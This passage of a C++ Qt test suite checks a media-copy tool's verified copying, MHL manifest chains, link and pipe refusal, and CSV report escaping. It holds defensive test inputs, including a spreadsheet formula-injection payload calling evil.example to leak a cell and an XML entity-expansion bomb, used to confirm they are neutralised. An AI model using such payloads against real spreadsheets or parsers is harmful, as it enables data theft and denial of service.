                QVERIFY(!QFileInfo::exists(at));
            }
        }
    }
    // Without a stop one copy is lost, the damaged one in the last target: 149 of 150 for one
    // target, 299 of 300 for two. With a stop the exact number depends on timing, so it is only
    // required that the cancel kept something from being copied.
    if (stop)
        QVERIFY(copied < files * targets);
    else
        QCOMPARE(copied, files * targets - 1);
    // No temporary file stays anywhere.
    for (int t = 0; t < targets; ++t)
        for (const QString& name : QDir(scratch.path() + QStringLiteral("/out%1").arg(t))
                                       .entryList(QDir::Hidden | QDir::Files))
            QVERIFY2(!verified::isTemporaryName(name), qPrintable(name));
}

// The kind picks what the test plants at the target or as the source. Each reason is compared as a
// whole, so changing a message in the engine means changing it here.
void TestVerifiedCopy::refusedPaths_data() {
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("reason");
    QTest::newRow("link at the target") << "link"
                                        << "the target is a link";
    QTest::newRow("dangling link at the target") << "dangling"
                                                 << "the target is a link";
    QTest::newRow("folder at the target") << "folder"
                                          << "a folder of that name is in the output folder";
    QTest::newRow("named pipe as the source") << "fifo"
                                              << "could not read the source: not a regular file";
}

// Nothing is written through a link or into a folder, and a pipe is not opened for reading.
void TestVerifiedCopy::refusedPaths() {
    QFETCH(QString, kind);
    QFETCH(QString, reason);
    Folders f;
    QString source = writeFile(f.media() + QStringLiteral("/A001.mov"), "new");
    const QString target = f.out() + QStringLiteral("/A001.mov");
    // The file the link leads to. Writing through the link would replace its text "keep", which is
    // checked after the copy.
    const QString elsewhere = writeFile(f.scratch.path() + QStringLiteral("/elsewhere"), "keep");
    if (kind == QLatin1String("link"))
        QVERIFY(QFile::link(elsewhere, target));
    else if (kind == QLatin1String("dangling"))
        QVERIFY(QFile::link(f.scratch.path() + QStringLiteral("/nothing"), target));
    else if (kind == QLatin1String("folder"))
        QVERIFY(QDir().mkpath(target));
    else {
        // A pipe without a writer blocks an ordinary open for reading, so an engine that simply
        // opened its source would hang here and not just fail.
        source = f.media() + QStringLiteral("/A002.mov");
        QCOMPARE(::mkfifo(QFile::encodeName(source).constData(), 0600), 0);
    }
    // Listed after the planting, so the link or folder at the target belongs to the expected state
    // and has to be there afterwards as well.
    const QStringList before = entriesIn(f.out());
    verified::Control control;
    const verified::Result r = verified::copyFile(source, target, control);
    QCOMPARE(r.outcome, Outcome::Failed);
    QCOMPARE(r.reason, reason);
    QCOMPARE(entriesIn(f.out()), before);
    QCOMPARE(readFile(elsewhere), QByteArray("keep"));
    // Opening a dangling link for writing would create the file it names. That file must not have
    // come into being.
    QVERIFY(!QFileInfo::exists(f.scratch.path() + QStringLiteral("/nothing")));
    if (kind == QLatin1String("folder"))
        QCOMPARE(entriesIn(target), QStringList());
}

void TestVerifiedCopy::c4Ids_data() {
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("expected");
    // Computed apart from this code, with Python's hashlib and its big integers.
    QTest::newRow("empty") << QByteArray()
                           << "c459dsjfscH38cYeXXYogktxf4Cd9ibshE3BHUo6a58hBXmRQdZrAkZzsWcbWtDg5o"
                              "QstpDuni4Hirj75GEmTc1sFT";
    QTest::newRow("foo") << QByteArray("foo")
                         << "c45xZeXwMSpqXjpDumcHMA6mhoAmGHkUo7r9WmN2UgSEQzj9KjgseaQdkEJ11fGb5S1W"
                            "EENcV3q8RFWwEeVpC7Fjk2";
    // Its digest begins with a zero byte: the id is padded with the alphabet's zero.
    QTest::newRow("small digest")
        << QByteArray("pad192")
        << "c411U81fhAxK3VMTi3hKvXnRbz7vEsi7MyKboBrCqQgUR4KyVzQAd9nAC1X848R5nJ79ri6Cie6EMCdmDmu2N1s"
           "WCw";
}

void TestVerifiedCopy::c4Ids() {
    QFETCH(QByteArray, bytes);
    QFETCH(QString, expected);
    // The id of bytes in memory and the id of a file must agree, because the test of two
    // generations compares the ids in the chain with the one and with the other.
    QCOMPARE(mhl::c4id(bytes), expected);
    QTemporaryDir dir;
    QString error;
    QCOMPARE(mhl::c4idOfFile(writeFile(dir.path() + QStringLiteral("/f"), bytes), &error),
             std::optional<QString>(expected));
}

// Two jobs into one folder: two generations, two chain entries, the first manifest untouched,
// and the folder checks clean against them.
void TestVerifiedCopy::twoGenerations() {
    Folders f;
    // The second name holds a comma, quotes and angle brackets below a folder with a space. It has
    // to be escaped in the XML of the manifest and be found again by the check at the end.
    const QString first =
        copyGeneration(f, {{QStringLiteral("A001.mov"), randomBytes(1000, 1)},
                           {QStringLiteral("day 2/B001, \"take\" <2>.mov"), randomBytes(3000, 2)}});
    QVERIFY2(QFileInfo::exists(first), qPrintable(first));
    const QByteArray firstBytes = readFile(first);
    const QString folderName = QFileInfo(f.out()).fileName();
    // The name is made of the generation number in four digits, the folder's own name, and date
    // and time in UTC, as in 0001_out_2026-12-15_090507Z.mhl.
    QVERIFY(QFileInfo(first).fileName().startsWith(QStringLiteral("0001_") + folderName + '_'));
    QVERIFY(QFileInfo(first).fileName().contains(
        QRegularExpression(QStringLiteral("_\\d{4}-\\d\\d-\\d\\d_\\d{6}Z\\.mhl$"))));

    // The second job finds A001 already there and copies a new file.
    const QString second = copyGeneration(f, {{QStringLiteral("A001.mov"), randomBytes(1000, 1)},
                                              {QStringLiteral("C001.mov"), randomBytes(10, 3)}});
    QVERIFY2(QFileInfo::exists(second), qPrintable(second));
    QVERIFY(QFileInfo(second).fileName().startsWith(QStringLiteral("0002_")));
    QCOMPARE(readFile(first), firstBytes);

    const QString history = f.out() + QStringLiteral("/ascmhl");
    QString error;
    const std::optional<QList<mhl::ChainLink>> chain =
        mhl::parseChain(readFile(history + QStringLiteral("/ascmhl_chain.xml")), &error);
    QVERIFY2(chain, qPrintable(error));
    QCOMPARE(chain->size(), 2);
    QCOMPARE(chain->at(0).sequence, 1);
    QCOMPARE(chain->at(0).path, QFileInfo(first).fileName());
    // Compared with the bytes as read before the second job, so the entry of the first generation
    // must have stayed right while the chain file was extended.
    QCOMPARE(chain->at(0).c4, mhl::c4id(firstBytes));
    QCOMPARE(chain->at(1).sequence, 2);
    QCOMPARE(chain->at(1).c4, mhl::c4idOfFile(second, &error));

    const QByteArray secondBytes = readFile(second);
    QVERIFY(secondBytes.contains("<process>transfer</process>"));
    QVERIFY(secondBytes.contains("<tool version=\"" QM_APP_VERSION "\">Quillmere</tool>"));
    const std::optional<QList<mhl::Record>> records = mhl::parseManifest(secondBytes, &error);
    QVERIFY2(records, qPrintable(error));
    // A manifest records the files of its own job: the second holds two entries and does not
    // repeat the file that only the first job copied.
    QCOMPARE(records->size(), 2);
    QCOMPARE(records->at(0).path, QStringLiteral("A001.mov"));
    QCOMPARE(records->at(0).size, qint64(1000));
    QCOMPARE(records->at(0).xxh64,
             verified::hashFile(f.out() + QStringLiteral("/A001.mov"), nullptr, false, nullptr));
    // A001 was found identical and is recorded as verified, C001 was copied and is recorded as
    // original, so each action appears once.
    QCOMPARE(secondBytes.count("action=\"verified\""), 1);
    QCOMPARE(secondBytes.count("action=\"original\""), 1);

    verified::Control control;
    const mhl::VerifyReport report = mhl::verifyFolder(f.out(), control);
    QVERIFY(report.allGood());
    // Three files and not four: A001 is recorded in both generations but is one file in the
    // folder.
    QCOMPARE(report.verified, 3);

    // The flag is already set when the check begins, and the report must then say that it was
    // cancelled.
    control.cancel = true;
    QVERIFY(mhl::verifyFolder(f.out(), control).cancelled);
}

// Each row changes one thing in a folder that was complete, and the test body checks that this
// shows up in its own list of the report and in none of the others.
void TestVerifiedCopy::verifyFindsChanges_data() {
    QTest::addColumn<QString>("change");
    QTest::newRow("a byte of a manifest") << "manifest";
    QTest::newRow("a byte of a copied file") << "file";
    QTest::newRow("a copied file removed") << "removed";
    QTest::newRow("a file added") << "added";
    QTest::newRow("the chain file removed") << "chain";
}

void TestVerifiedCopy::verifyFindsChanges() {
    QFETCH(QString, change);
    Folders f;
    const QString manifest =
        copyGeneration(f, {{QStringLiteral("A001.mov"), randomBytes(20000, 1)},
                           {QStringLiteral("sub/B001.mov"), randomBytes(30000, 2)}});
    QVERIFY2(QFileInfo::exists(manifest), qPrintable(manifest));
    const QString rel = QStringLiteral("ascmhl/") + QFileInfo(manifest).fileName();
    if (change == QLatin1String("manifest")) {
        // A digit of the year: the manifest still reads, only its id tells.
        const int at = readFile(manifest).indexOf("<creationdate>") + 14;
        // The tag <creationdate> has 14 characters, so the offset points at the first digit of the
        // year. Flipping the lowest bit turns "2" into "3": still a digit, and the XML stays well
        // formed.
        flipByte(manifest, at);
    } else if (change == QLatin1String("file")) {
        flipByte(f.out() + QStringLiteral("/sub/B001.mov"), 12345);
    } else if (change == QLatin1String("removed")) {
        QVERIFY(QFile::remove(f.out() + QStringLiteral("/A001.mov")));
    } else if (change == QLatin1String("added")) {
        // A hidden name in a subfolder, so the search for files that are not recorded has to go
        // into subfolders and list hidden names.
        writeFile(f.out() + QStringLiteral("/sub/.hidden"), "x");
    } else {
        QVERIFY(QFile::remove(f.out() + QStringLiteral("/ascmhl/ascmhl_chain.xml")));
    }

    verified::Control control;
    QStringList seen;
    // The callback runs when the check turns to a file. The total is 20000 + 30000 bytes as
    // recorded in the manifest, so it stays 50000 also when one of the files has been removed.
    const mhl::VerifyReport report =
        mhl::verifyFolder(f.out(), control, [&](const QString& file, qint64, qint64 total) {
            seen << file;
            QCOMPARE(total, qint64(50000));
            // The file before is counted in the bytes before it, not a second time.
            QCOMPARE(control.bytesDone.load(), qint64(0));
        });
    // A file that has been removed is announced like the others, and the order is that of the
    // manifest.
    QCOMPARE(seen, QStringList({QStringLiteral("A001.mov"), QStringLiteral("sub/B001.mov")}));
    QVERIFY(!report.allGood());
    QCOMPARE(report.missing, change == QLatin1String("removed")
                                 ? QStringList{QStringLiteral("A001.mov")}
                                 : QStringList());
    QCOMPARE(report.changed, change == QLatin1String("file")
                                 ? QStringList{QStringLiteral("sub/B001.mov")}
                                 : QStringList());
    QCOMPARE(report.unrecorded, change == QLatin1String("added")
                                    ? QStringList{QStringLiteral("sub/.hidden")}
                                    : QStringList());
    QStringList manifestPaths;
    for (const mhl::Problem& p : report.manifests)
        manifestPaths << p.path;
    if (change == QLatin1String("manifest"))
        QCOMPARE(manifestPaths, QStringList{rel});
    else if (change == QLatin1String("chain"))
        QCOMPARE(manifestPaths, QStringList({QStringLiteral("ascmhl/ascmhl_chain.xml"), rel}));
    else
        QCOMPARE(manifestPaths, QStringList());
    // In the rows "manifest" and "chain" this still asks for 2: the records are used to check the
    // files although the manifest itself is reported as a problem.
    QCOMPARE(report.verified, 2 - report.missing.size() - report.changed.size());
}

// A generation can be added as long as the chain can be read, since the chain gives the next
// number and is extended. An older manifest that cannot be read does not stand in the way.
void TestVerifiedCopy::pipesInHistory_data() {
    QTest::addColumn<QString>("replaced");
    QTest::addColumn<bool>("writes"); // a new generation can still be recorded
    QTest::newRow("the chain file") << "chain" << false;
    QTest::newRow("a manifest") << "manifest" << true;
}

// A named pipe in the history is refused, not opened: the check and the next generation return.
void TestVerifiedCopy::pipesInHistory() {
    QFETCH(QString, replaced);
    QFETCH(bool, writes);
    Folders f;
    const QString manifest = copyGeneration(f, {{QStringLiteral("A001.mov"), randomBytes(100, 1)}});
    QVERIFY2(QFileInfo::exists(manifest), qPrintable(manifest));
    const QString pipe = replaced == QLatin1String("chain")
                             ? f.out() + QStringLiteral("/ascmhl/ascmhl_chain.xml")
                             : manifest;
    QVERIFY(QFile::remove(pipe));
    // The pipe takes the place of the file under the same name. No writer is ever attached, so a
    // plain open for reading would block.
    QCOMPARE(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);

    // Declared outside the lambda, which fills it from the other thread. The helper joins that
    // thread before it returns, so reading it afterwards needs no lock.
    mhl::VerifyReport report;
    QVERIFY(returnsBesidePipe(pipe, [&] {
        verified::Control control;
        report = mhl::verifyFolder(f.out(), control);
    }));
    QVERIFY(!report.allGood());
    QStringList problems;
    for (const mhl::Problem& p : qAsConst(report.manifests))
        problems << p.path;
    QVERIFY2(problems.contains(QStringLiteral("ascmhl/") + QFileInfo(pipe).fileName()),
             qPrintable(problems.join(QLatin1Char(' '))));

    std::optional<QString> next;
    QString error;
    QVERIFY(returnsBesidePipe(pipe, [&] {
        // An empty list of entries is enough: a generation without files is still a generation.
        next = mhl::writeGeneration(f.out(), mhl::Entries{}, mhl::thisCreator(), &error);
    }));
    QCOMPARE(bool(next), writes);
    if (!writes)
        QVERIFY(error.contains(QStringLiteral("ascmhl_chain.xml")));
}

// The piece head opens hashlist and hashes, and a row that is meant to be well formed closes both.
// The first row also shows that a file with only an md5 hash is kept as a record, without an
// xxh64.
void TestVerifiedCopy::parseManifest_data() {
    QTest::addColumn<QByteArray>("xml");
    QTest::addColumn<int>("records"); // -1: refused
    const QByteArray head = "<?xml version=\"1.0\"?><hashlist version=\"2.0\" "
                            "xmlns=\"urn:ASC:MHL:v2.0\"><hashes>";
    QTest::newRow("two files, one without xxh64")
        << head + "<hash><path size=\"3\">a.mov</path><xxh64 action=\"original\">"
                  "0123456789abcdef</xxh64></hash><hash><path size=\"1\">b.mov</path>"
                  "<md5>00</md5></hash></hashes></hashlist>"
        << 2;
    QTest::newRow("no files") << head + "</hashes></hashlist>" << 0;
    QTest::newRow("another namespace")
        << QByteArray("<hashlist xmlns=\"urn:ASC:MHL:v1.0\"></hashlist>") << -1;
    QTest::newRow("not XML") << QByteArray("0001_x.mhl") << -1;
    QTest::newRow("cut short") << head + "<hash><path>a.mov</path>" << -1;
    // Sixteen characters, of which the last is "g": the length is right, so the digits themselves
    // have to be checked.
    QTest::newRow("hash not hex")
        << head + "<hash><path>a</path><xxh64>0123456789abcdeg</xxh64></hash></hashes>"
                  "</hashlist>"
        << -1;
    QTest::newRow("hash without path") << head + "<hash></hash></hashes></hashlist>" << -1;
    // Entities that would expand to gigabytes are never expanded: the DOCTYPE is refused.
    QByteArray bomb = "<?xml version=\"1.0\"?><!DOCTYPE hashlist [<!ENTITY a \"aaaaaaaaaa\">";
    // Each entity from b to j refers four times to the one before it, and a is ten characters. The
    // short text &j; thus stands for 10 * 4^9 = 2,621,440 characters.
    for (char c = 'b'; c <= 'j'; ++c)
        bomb += QByteArray("<!ENTITY ") + c + " \"" + QByteArray("&") + char(c - 1) + ";" +
                QByteArray("&") + char(c - 1) + ";&" + char(c - 1) + ";&" + char(c - 1) + ";\">";
    bomb += "]><hashlist version=\"2.0\" xmlns=\"urn:ASC:MHL:v2.0\"><hashes><hash><path>&j;"
            "</path></hash></hashes></hashlist>";
    QTest::newRow("entities") << bomb << -1;
    // The XML declaration has 21 characters and must be the very first thing in a document.
    // mid(21) takes it off, so the DOCTYPE comes first and is the one reason left to refuse the
    // text.
    QTest::newRow("a DOCTYPE alone")
        << "<!DOCTYPE hashlist>" + head.mid(21) + "</hashes></hashlist>" << -1;
    QTest::newRow("undeclared entity")
        << head + "<hash><path>&x;</path></hash></hashes></hashlist>" << -1;
}

void TestVerifiedCopy::parseManifest() {
    QFETCH(QByteArray, xml);
    QFETCH(int, records);
    QString error;
    const std::optional<QList<mhl::Record>> parsed = mhl::parseManifest(xml, &error);
    // A refused text becomes -1, which keeps it apart from a manifest that was read and has no
    // files.
    QCOMPARE(parsed ? parsed->size() : -1, records);
    // The error is set exactly when the text was refused, so callers can show it without further
    // checks.
    QCOMPARE(error.isEmpty(), records >= 0);
    if (records == 2) {
        QCOMPARE(parsed->at(0).size, qint64(3));
        QCOMPARE(parsed->at(0).xxh64, std::optional<quint64>(0x0123456789abcdefULL));
        // The missing hash is an empty optional and not zero, as zero is a possible hash.
        QCOMPARE(parsed->at(1).xxh64, std::optional<quint64>());
    }
}

// A chain without entries is accepted and gives an empty list, while an entry lacking its number
// or its c4 id makes the whole chain unreadable. In the last row the entity would turn into the
// valid number 1 if it were expanded; the DOCTYPE is what has it refused.
void TestVerifiedCopy::parseChain_data() {
    QTest::addColumn<QByteArray>("xml");
    QTest::addColumn<int>("links"); // -1: refused
    const QByteArray head = "<ascmhldirectory xmlns=\"urn:ASC:MHL:DIRECTORY:v2.0\">";
    QTest::newRow("two") << head + "<hashlist sequencenr=\"1\"><path>a.mhl</path><c4>c4x</c4>"
                                   "</hashlist><hashlist sequencenr=\"2\"><path>b.mhl</path>"
                                   "<c4>c4y</c4></hashlist></ascmhldirectory>"
                         << 2;
    QTest::newRow("none") << head + "</ascmhldirectory>" << 0;
    QTest::newRow("no sequence number")
        << head + "<hashlist><path>a.mhl</path><c4>c4x</c4></hashlist></ascmhldirectory>" << -1;
    QTest::newRow("no c4") << head + "<hashlist sequencenr=\"1\"><path>a.mhl</path></hashlist>"
                                     "</ascmhldirectory>"
                           << -1;
    QTest::newRow("a manifest, not a chain")
        << QByteArray("<hashlist xmlns=\"urn:ASC:MHL:v2.0\"/>") << -1;
    QTest::newRow("a DOCTYPE") << "<!DOCTYPE x [<!ENTITY e \"1\">]>" + head +
                                      "<hashlist sequencenr=\"&e;\"><path>a.mhl</path><c4>c4x"
                                      "</c4></hashlist></ascmhldirectory>"
                               << -1;
}

// A chain at the largest generation number gets no next one: the job says so and writes nothing.
void TestVerifiedCopy::lastGenerationNumber() {
    Folders f;
    const QString history = f.out() + QStringLiteral("/ascmhl");
    // 2147483647 is the largest 32-bit int, so adding one for the next generation would overflow.
    const QByteArray chain = "<ascmhldirectory xmlns=\"urn:ASC:MHL:DIRECTORY:v2.0\"><hashlist "
                             "sequencenr=\"2147483647\"><path>a.mhl</path><c4>c4x</c4>"
                             "</hashlist></ascmhldirectory>";
    writeFile(history + QStringLiteral("/ascmhl_chain.xml"), chain);
    QString error;
    QVERIFY(!mhl::writeGeneration(f.out(), mhl::Entries{}, mhl::thisCreator(), &error));
    QVERIFY2(error.contains(QStringLiteral("no generation number left")), qPrintable(error));
    // The refusal comes before the writing: no manifest is in the folder, and the chain has the
    // bytes it had.
    QCOMPARE(entriesIn(history), QStringList{QStringLiteral("ascmhl_chain.xml")});
    QCOMPARE(readFile(history + QStringLiteral("/ascmhl_chain.xml")), chain);
}

void TestVerifiedCopy::historyLinksRefused_data() {
    QTest::addColumn<QString>("link");   // below the output folder
    QTest::addColumn<QString>("target"); // below the folder outside
    QTest::addColumn<bool>("targetIsFolder");
    QTest::newRow("dangling chain") << "ascmhl/ascmhl_chain.xml"
                                    << "chain.xml" << false;
    QTest::newRow("linked history folder") << "ascmhl"
                                           << "elsewhere" << true;
}

// Links planted in the history are never written through: the job's records fail instead.
void TestVerifiedCopy::historyLinksRefused() {
    QFETCH(QString, link);
    QFETCH(QString, target);
    QFETCH(bool, targetIsFolder);
    Folders f;
    QTemporaryDir outside;
    const QString to = outside.path() + '/' + target;
    // For the chain row the target outside is not made, so the link dangles. Writing through it
    // would create the file there, which the listing at the end would show.
    if (targetIsFolder)
        QVERIFY(QDir().mkpath(to));
    // For the chain file this makes the ascmhl folder inside the output folder. For the row that
    // links ascmhl itself the parent is the output folder, which exists already.
    QVERIFY(QDir().mkpath(QFileInfo(f.out() + '/' + link).path()));
    QVERIFY(QFile::link(to, f.out() + '/' + link));
    QString error;
    QVERIFY(!mhl::writeGeneration(f.out(), mhl::Entries{}, mhl::thisCreator(), &error));
    QVERIFY2(error.contains(QStringLiteral("is a link")), qPrintable(error));
    // The pull report goes into the same ascmhl folder, so it has to refuse a linked one as well.
    if (targetIsFolder)
        QVERIFY(!pullreport::write(f.out(), QDateTime::currentDateTimeUtc(), pullreport::Rows{},
                                   &error));
    // Nothing was made or written outside the output folder.
    QCOMPARE(entriesIn(outside.path()), targetIsFolder ? QStringList{target} : QStringList());
    if (targetIsFolder)
        QCOMPARE(entriesIn(to), QStringList());
}

// The name of the manifest holds the time of its creation and is not known when the table is
// filled. The "@" stands for it until the test body has made the manifest.
void TestVerifiedCopy::linksInTheFolder_data() {
    QTest::addColumn<QString>("moved"); // moved out of the output folder, a link left in its place
    QTest::addColumn<int>("verified");
    QTest::addColumn<QStringList>("problems"); // "path: reason"; "@" is the manifest's name
    QTest::addColumn<QStringList>("unrecorded");
    QTest::addColumn<QString>("error");

    QTest::newRow("a link to the identical file, at a recorded path")
        << "A001.mov" << 1 << QStringList{"A001.mov: a link, not a copied file"} << QStringList()
        << "";
    // Its files are never taken as checked, nor as not recorded: the link stands for them.
    QTest::newRow("a linked folder holding recorded files")
        << "day1" << 1 << QStringList{"day1/B001.mov: in a linked folder, not a copied file"}
        << QStringList{"day1"} << "";
    QTest::newRow("a linked folder of files not recorded")
        << "extra" << 2 << QStringList() << QStringList{"extra"} << "";
    QTest::newRow("a linked history folder")
        << "ascmhl" << 0 << QStringList() << QStringList() << "ascmhl is a link";
    // The chain is refused, but the manifest is a regular file and its records are still used, so
    // both files are verified while the two problems are reported.
    QTest::newRow("a linked chain file")
        << "ascmhl/ascmhl_chain.xml" << 2
        << QStringList{"ascmhl/ascmhl_chain.xml: cannot be read: it is a link",
                       "ascmhl/@: not in the chain file"}
        << QStringList() << "";
    // Its records are not taken: the files it would record are not recorded.
    QTest::newRow("a linked manifest")
        << "ascmhl/@" << 0 << QStringList{"ascmhl/@: cannot be read: it is a link"}
        << QStringList{"A001.mov", "day1/B001.mov"} << "";
}

// Links in a copied folder are never followed: whatever they lead to, the check does not take it
// for a copied file or read a history through them.
void TestVerifiedCopy::linksInTheFolder() {
    QFETCH(QString, moved);
    QFETCH(int, verified);
    QFETCH(QStringList, problems);
    QFETCH(QStringList, unrecorded);
    QFETCH(QString, error);
    Folders f;
    const QString manifest =
        copyGeneration(f, {{QStringLiteral("A001.mov"), randomBytes(1000, 1)},
                           {QStringLiteral("day1/B001.mov"), randomBytes(2000, 2)}});
    QVERIFY2(QFileInfo::exists(manifest), qPrintable(manifest));
    const QString name = QFileInfo(manifest).fileName();
    // These are the test's own copies of the cells, so the replacement does not touch the table.
    moved.replace('@', name);
    problems.replaceInStrings(QStringLiteral("@"), name);
    if (moved == QLatin1String("extra"))
        writeFile(f.out() + QStringLiteral("/extra/C001.mov"), "c");

    QTemporaryDir outside;
    const QString from = f.out() + '/' + moved;
    const QString to = outside.path() + QStringLiteral("/moved");
    // The real file or folder leaves the output folder and a link to it takes its place, so
    // following the link would lead to the right bytes. A folder can be renamed only within one
    // file system, so both temporary folders have to be on the same one.
    QVERIFY(QDir().rename(from, to));
    QVERIFY(QFile::link(to, from));

    verified::Control control;
    const mhl::VerifyReport report = mhl::verifyFolder(f.out(), control);
    // A text contains the empty string in any case, so for rows without an error this line proves
    // nothing. The next one does, by asking that the report's error is empty exactly when the
    // expected one is.
    QVERIFY2(report.error.contains(error), qPrintable(report.error));
    QCOMPARE(report.error.isEmpty(), error.isEmpty());
    QCOMPARE(report.verified, verified);
    QStringList found;
    // Files that could not be taken come first, then the problems of the history; the rows list
    // their texts in this order.
    for (const mhl::Problem& p : report.unreadable + report.manifests)
        found << p.path + QStringLiteral(": ") + p.reason;
    QCOMPARE(found, problems);
    QCOMPARE(report.unrecorded, unrecorded);
    // A linked file is neither missing nor changed: it has a list of its own, so the report does
    // not claim more than the check has seen.
    QVERIFY(report.missing.isEmpty() && report.changed.isEmpty());
    QVERIFY(!report.allGood());
}

void TestVerifiedCopy::historyLimits_data() {
    QTest::addColumn<QByteArray>("planted"); // a second manifest, outside the chain
    QTest::addColumn<qint64>("sparseSize");  // the planted file made sparse of this size instead
    QTest::addColumn<mhl::ReadLimits>("limits");
    QTest::addColumn<QString>("reason"); // of the planted manifest, or the error of the check

    const QByteArray head = "<?xml version=\"1.0\"?><hashlist version=\"2.0\" "
                            "xmlns=\"urn:ASC:MHL:v2.0\"><hashes>";
    const QByteArray tail = "</hashes></hashlist>";
    const mhl::ReadLimits defaults;
    // One byte over the limit, in a sparse file that takes next to no room on the disk.
    QTest::newRow("a manifest over the file limit")
        << QByteArray() << (qint64(1) << 30) + 1 << defaults << "it is larger than 1 GiB";
    mhl::ReadLimits small;
    // The limits can be set by the caller, which lets a text of some 5000 bytes go over a limit of
    // 4096.
    small.fileBytes = 4096;
    QTest::newRow("a manifest over a short file limit")
        << head + "<hash><path>" + QByteArray(5000, 'a') + "</path></hash>" + tail << qint64(0)
        << small << "it is larger than 4 KiB";
    mhl::ReadLimits pieces;
    pieces.pieceBytes = 64 << 10;
    QTest::newRow("a path over the piece limit")
        << head + "<hash><path>" + QByteArray(200 << 10, 'a') + "</path></hash>" + tail << qint64(0)
        << pieces << "a tag, text or comment in it is longer than 64 KiB";
    // XML does not allow two hyphens in a row inside a comment. Turning each "--" into "-x" keeps
    // the 204800 bytes and makes the comment well formed, so only its length can be the reason to
    // refuse it.
    QTest::newRow("a comment over the piece limit")
        << head + "<!--" + QByteArray(200 << 10, '-').replace("--", "-x") + "-->" + tail
        << qint64(0) << pieces << "a tag, text or comment in it is longer than 64 KiB";
    // The 40 elements lie inside hashlist and hashes, which makes 42 levels against a limit of 32.
    QTest::newRow("elements nested too deep")
        << head + QByteArray("<a>").repeated(40) + QByteArray("</a>").repeated(40) + tail
        << qint64(0) << defaults << "its elements are nested more than 32 deep";
    mhl::ReadLimits held;
    // The row that plants nothing. The regular manifest of ten files is over this limit, so the
    // whole check ends with an error instead of a problem of one manifest.
    held.heldBytes = 1000;
    QTest::newRow("records over the held limit")
        << QByteArray() << qint64(0) << held
        << "its history cannot be read: its records would take more than 1000 bytes of memory";
}

// Every limit of the reader refuses with the limit named; the file's size is never taken on
// trust, and nothing past a limit is kept.
void TestVerifiedCopy::historyLimits() {
    QFETCH(QByteArray, planted);
    QFETCH(qint64, sparseSize);
    QFETCH(mhl::ReadLimits, limits);
    QFETCH(QString, reason);
    Folders f;
    QMap<QString, QByteArray> files;
    for (int i = 0; i < 10; ++i)
        files.insert(QStringLiteral("C%1.mov").arg(i), randomBytes(100, quint32(i)));
    const QString manifest = copyGeneration(f, files);
    QVERIFY2(QFileInfo::exists(manifest), qPrintable(manifest));
    // The name fits the pattern of a second generation, so the check takes the file for a manifest
    // although the chain does not list it.
    const QString name = QStringLiteral("0002_x_2026-01-01_000000Z.mhl");
    const QString path = f.out() + QStringLiteral("/ascmhl/") + name;
    if (sparseSize > 0)
        sparseFile(path, sparseSize);
    else if (!planted.isEmpty())
        writeFile(path, planted);

    verified::Control control;
    const mhl::VerifyReport report = mhl::verifyFolder(f.out(), control, {}, limits);
    if (sparseSize == 0 && planted.isEmpty()) {
        // The whole error is compared here, including the part that says the history cannot be
        // read.
        QCOMPARE(report.error, reason);
        return;
    }
    QVERIFY2(report.error.isEmpty(), qPrintable(report.error));
    // A planted manifest that is refused does not spoil the regular one beside it: its ten files
    // are still checked and found good.
    QCOMPARE(report.verified, 10);
    QStringList found;
    for (const mhl::Problem& p : report.manifests)
        found << p.path + QStringLiteral(": ") + p.reason;
    // The planted file is reported twice and in this order: it is not in the chain, and it cannot
    // be read for the reason of the row.
    QCOMPARE(found,
             QStringList({QStringLiteral("ascmhl/") + name + ": not in the chain file",
                          QStringLiteral("ascmhl/") + name + ": cannot be read: " + reason}));
}

void TestVerifiedCopy::parseChain() {
    QFETCH(QByteArray, xml);
    QFETCH(int, links);
    QString error;
    const std::optional<QList<mhl::ChainLink>> parsed = mhl::parseChain(xml, &error);
    QCOMPARE(parsed ? parsed->size() : -1, links);
    if (links == 2) {
        QCOMPARE(parsed->at(1).sequence, 2);
        QCOMPARE(parsed->at(1).path, QStringLiteral("b.mhl"));
        QCOMPARE(parsed->at(1).c4, QStringLiteral("c4y"));
    }
}

// A field is put in quotes when it holds a comma, a quote, a line feed or a carriage return, and
// quotes inside it are doubled: say "hi" becomes "say ""hi""". Spaces at the ends and letters
// beyond ASCII are no reason to quote.
void TestVerifiedCopy::csvQuoting_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "A001.mov"
                           << "A001.mov";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("comma") << "a,b"
                           << "\"a,b\"";
    QTest::newRow("quote") << "say \"hi\""
                           << "\"say \"\"hi\"\"\"";
    QTest::newRow("line feed") << "two\nlines"
                               << "\"two\nlines\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    QTest::newRow("spaces and non-ASCII stay") << " Ölfass "
                                               << " Ölfass ";
}

void TestVerifiedCopy::csvQuoting() {
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(pullreport::field(text), field);
}

// A spreadsheet may run a cell as a formula when it begins with one of these characters. An
// apostrophe in front makes it text. Only the first character counts, so A=1+2 stays as it is.
void TestVerifiedCopy::formulaCells_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell");
    QTest::newRow("equals") << "=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")"
                            << "'=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")";
    QTest::newRow("plus") << "+1"
                          << "'+1";
    QTest::newRow("minus") << "-2+3"
                           << "'-2+3";
    QTest::newRow("at") << "@SUM(A1)"
                        << "'@SUM(A1)";
    QTest::newRow("tab") << "\tx"
                         << "'\tx";
    QTest::newRow("carriage return") << "\rx"
                                     << "'\rx";
    QTest::newRow("inside stays") << "A=1+2"
                                  << "A=1+2";
    QTest::newRow("empty") << ""
                           << "";
}

void TestVerifiedCopy::formulaCells() {
    QFETCH(QString, text);
    QFETCH(QString, cell);
    QCOMPARE(pullreport::textCell(text), cell);
    // In the file, the tape and the reason are text cells, quoted as any field.
    pullreport::Row row;
    row.tape = text;
    row.reason = text;
    // value(1) is the line after the header. Splitting at line feeds is sound here because no text
    // in the table holds one; a text with a line feed would be cut in two. The tape is the first
    // column, so the line begins with its field.
    const QByteArray line = pullreport::csv({row}).split('\n').value(1);
    QVERIFY2(line.startsWith(pullreport::field(cell).toUtf8() + ','), line.constData());
}

void TestVerifiedCopy::pullReportFile() {
    Folders f;
    // The rows cover the cells that can stay empty: no hash, no paths, and a size of -1 for a file
